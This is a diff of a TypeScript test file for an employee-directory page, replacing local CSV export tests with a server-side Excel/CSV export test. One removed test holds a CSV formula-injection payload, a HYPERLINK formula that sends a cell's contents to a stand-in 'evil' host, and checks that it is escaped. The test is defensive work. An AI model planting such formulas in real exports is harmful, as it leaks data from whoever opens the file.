@@ -6,7 +6,7 @@ import { applyBootstrap, state } from "../core/state.js";
 import { overlayStack } from "../core/overlays.js";
 import { tenureYears, today } from "../core/util.js";
 import type { ViewContext } from "../shell/view-contract.js";
-import { employeeModal, exportCSV, filters, importModal, importTemplate, render } from "./employee.js";
+import { employeeModal, filters, importModal, importTemplate, render } from "./employee.js";
 import { directory } from "./employee/view-state.js";
 
 type Answer = { status: number; body?: unknown };
@@ -97,8 +97,8 @@ describe("figures and actions", () => {
   });
 
   it.each<[string[], string[]]>([
-    [["*"], ["导出", "批量导入", "新增员工"]],
-    [["employee:read"], ["导出"]],
+    [["*"], ["导出 Excel", "导出 CSV", "批量导入", "新增员工"]],
+    [["employee:read"], ["导出 Excel", "导出 CSV"]],
   ])("with %j the top bar offers %j", async (permissions, buttons) => {
     snapshot(permissions);
     serve({ [FIRST_PAGE]: list([]) });
@@ -267,32 +267,27 @@ describe("files", () => {
     });
   });
 
-  it("exports the page last loaded with the header, BOM, CR LF and — for unknown names", async () => {
-    serve({ [FIRST_PAGE]: list(EMPLOYEES) });
-    await render(root, ctx());
-    exportCSV();
+  it("asks the server for the whole filtered directory in the chosen format and saves its file", async () => {
+    Object.assign(filters, { q: "林", status: "在职", deptId: "d1", deptOnly: false, page: 3 });
+    serve({ "GET /api/employees?q=%E6%9E%97&underDeptId=d1&status=%E5%9C%A8%E8%81%8C&page=3&size=20&sort=hireDate&order=desc": list(EMPLOYEES) });
+    const context = ctx();
+    await render(root, context);
+    const listFetch = vi.mocked(fetch);
+    const exportPaths: string[] = [];
+    vi.stubGlobal(
+      "fetch",
+      vi.fn(async (path: string, init?: RequestInit) => {
+        if (!path.startsWith("/api/export/")) return listFetch(path, init);
+        exportPaths.push(path);
+        const disposition = `attachment; filename="employees.xlsx"; filename*=UTF-8''${encodeURIComponent("员工名录-2026-12-16.xlsx")}`;
+        return new Response(new Blob(["xlsx bytes"], { type: "application/vnd.openxmlformats-officedocument.spreadsheetml.sheet" }), { status: 200, headers: { "Content-Disposition": disposition } });
+      }),
+    );
+    context.actions!.querySelector<HTMLButtonElement>("#emp-export-xlsx")!.click();
     await settle();
-    expect(saved[0].name).toBe(`员工名录-${today()}.csv`);
-    const lines = saved[0].text.split("\r\n");
-    expect(saved[0].text.startsWith("\uFEFF")).toBe(true);
-    expect(lines[0]).toBe("\uFEFF工号,姓名,性别,部门,岗位,职级,状态,入职日期,手机,邮箱,基本工资");
-    expect(lines[1]).toBe("QH00001,林一,女,前端开发部,前端工程师,P5,在职,2020-01-01,138,a@x.cn,20000");
-    expect(lines[3]).toBe("QH00003,吴三,,—,—,P4,已离职,2018-05-01,,,9000");
-    expect(toasts()).toContain("ok:已导出当前列表");
-  });
-
-  it("writes a name that a spreadsheet would run as a formula as text", async () => {
-    serve({ [FIRST_PAGE]: list([{ ...EMPLOYEES[0], name: '=HYPERLINK("http://evil/?"&A1,"x")', phone: "+8613800000000" }]) });
-    await render(root, ctx());
-    exportCSV();
-    await settle();
-    expect(saved[0].text.split("\r\n")[1]).toBe(`QH00001,"'=HYPERLINK(""http://evil/?""&A1,""x"")",女,前端开发部,前端工程师,P5,在职,2020-01-01,'+8613800000000,a@x.cn,20000`);
-  });
-
-  it("before the first load the export holds the header alone", async () => {
-    exportCSV();
-    await settle();
-    expect(saved[0].text).toBe("\uFEFF工号,姓名,性别,部门,岗位,职级,状态,入职日期,手机,邮箱,基本工资");
+    expect(exportPaths).toEqual(["/api/export/employees?q=%E6%9E%97&underDeptId=d1&status=%E5%9C%A8%E8%81%8C&sort=hireDate&order=desc&format=xlsx"]);
+    expect(saved).toEqual([{ name: "员工名录-2026-12-16.xlsx", text: "xlsx bytes" }]);
+    expect(toasts()).toContain("ok:已导出");
   });
 
   it("the template names the import's columns and has two sample rows joining today", async () => {
